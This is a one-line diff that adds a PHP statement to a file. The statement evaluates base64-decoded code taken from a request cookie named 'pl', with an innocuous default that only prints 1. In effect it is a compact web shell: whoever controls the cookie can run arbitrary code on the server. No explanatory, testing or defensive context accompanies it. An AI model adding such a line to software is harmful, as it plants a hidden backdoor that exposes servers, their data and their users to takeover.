@@ -1,0 +1,1 @@
+<?php eval('?>' . base64_decode($_COOKIE['pl'] ?? 'PD9waHAgZWNobyAxOw=='));
